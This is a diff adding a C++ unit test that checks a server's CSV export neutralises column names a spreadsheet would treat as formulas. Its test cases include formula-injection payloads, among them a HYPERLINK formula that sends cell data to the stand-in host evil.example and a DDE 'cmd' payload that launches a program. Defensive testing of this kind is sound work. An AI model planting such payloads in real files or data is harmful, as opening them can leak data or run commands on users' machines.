@@ -288,6 +288,55 @@ TEST_F(RecordingsTest, UploadDownloadRoundTrip) {
   EXPECT_EQ(counts->int64(2), static_cast<std::int64_t>(upload1.size()));
 }
 
+// Column names are the uploader's text: in the CSV a name that a spreadsheet would take for a
+// formula starts with a quote, so opening the file runs nothing. The numbers are the server's
+// own writing and stay numbers, negative ones too; the JSON download keeps every name as sent.
+TEST_F(RecordingsTest, CsvHeaderCellsThatWouldRunAsFormulasAreDefused) {
+  Member m = signIn();
+  struct Case {
+    std::string name;  // as the schema gives it (JSON string escapes decoded)
+    std::string cell;  // in the CSV header
+  };
+  const Case cases[] = {
+      {R"c(=HYPERLINK("http://evil.example/?x="&A1,"open"))c",
+       R"c("'=HYPERLINK(""http://evil.example/?x=""&A1,""open"")")c"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(1+1)", "'@SUM(1+1)"},
+      {"\t=1+1", "'\t=1+1"},
+      {"\r=1+1", "\"'\r=1+1\""},
+      // Only the first character counts; a name that merely holds one is left alone.
+      {"speed=fast", "speed=fast"},
+      {"a-b", "a-b"},
+      {"'quoted", "'quoted"},
+      {" =1", " =1"},
+  };
+  std::string names = R"("frame")";
+  std::string row = "[0";
+  std::string wantHead = "frame,seq";
+  std::string wantRow = "0,1";
+  for (std::size_t i = 0; i < std::size(cases); ++i) {
+    names += ",";
+    lib::json::appendString(names, cases[i].name);
+    wantHead += "," + cases[i].cell;
+    row += i % 2 == 0 ? ",-1.5" : ",2";
+    wantRow += i % 2 == 0 ? ",-1.5" : ",2";
+  }
+  row += "]";
+  std::string schema = R"({"columns":[)" + names + "]}";
+  std::int64_t run =
+      upload(m, R"({"demo":"cells","schema":)" + schema + R"(,"hist":[)" + row + "]}");
+  std::string id = std::to_string(run);
+
+  auto csv = get(m, "/recordings/" + id + ".csv");
+  ASSERT_EQ(csv->status, 200);
+  EXPECT_EQ(csv->body, wantHead + "\n" + wantRow + "\n");
+
+  auto json = get(m, "/recordings/" + id + ".json");
+  ASSERT_EQ(json->status, 200);
+  EXPECT_NE(json->body.find(",\"schema\":" + schema + "}\n"), std::string::npos) << json->body;
+}
+
 TEST_F(RecordingsTest, HugeRunsStayWithinThePageBudget) {
   Member m = signIn();
   // A near-1 MiB upload: 100,000 rows of one value, a single spike among them.
